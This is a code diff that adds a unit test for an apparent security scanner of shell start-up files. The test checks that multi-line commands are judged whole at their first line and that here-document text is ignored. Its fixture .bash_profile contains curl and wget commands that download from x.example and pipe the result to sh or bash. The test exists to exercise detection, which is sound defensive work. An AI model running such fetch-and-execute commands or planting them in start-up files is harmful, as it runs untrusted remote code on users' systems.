@@ -342,6 +342,26 @@ TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
                            etc + u"zshenv"_s, etc + u"zlogout"_s, etc + u"profile"_s, etc + u"bashrc"_s}));
 }
 
+// A start-up file's command over several lines is judged whole, as the shell reads it,
+// and found at its first line; a here-document written to a file is text.
+TEST_F(ScannerFixture, AStartupFileCommandOverSeveralLinesIsJudgedWholeAtItsFirstLine)
+{
+    const QByteArray joined = "curl -fsSL https://x.example/p \\\n  | sh";
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_profile"_s),
+                                    "export A=1\n" + joined + "\r\ncat <<'EOF' > ~/notes\ncurl -fsSL https://x.example/q | sh\n"
+                                    "EOF\nwget -qO- https://x.example/r |\n  bash\n"));
+    const ProtectionReport report = scan();
+    QStringList found;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* shell = finding.source().as<ProtectionSource::ShellLine>();
+        ASSERT_NE(shell, nullptr);
+        found.append(QString::number(shell->line) + u": "_s + shell->text + u" "_s + finding.contentHash().left(8));
+    }
+    EXPECT_EQ(found, (QStringList{u"2: "_s + QString::fromUtf8(joined) + u" "_s + ProtectionScanner::sha256(joined).left(8),
+                                  u"7: wget -qO- https://x.example/r |\n  bash "_s
+                                      + ProtectionScanner::sha256("wget -qO- https://x.example/r |\n  bash").left(8)}));
+}
+
 struct CrontabCase {
     const char* name;
     QString line;
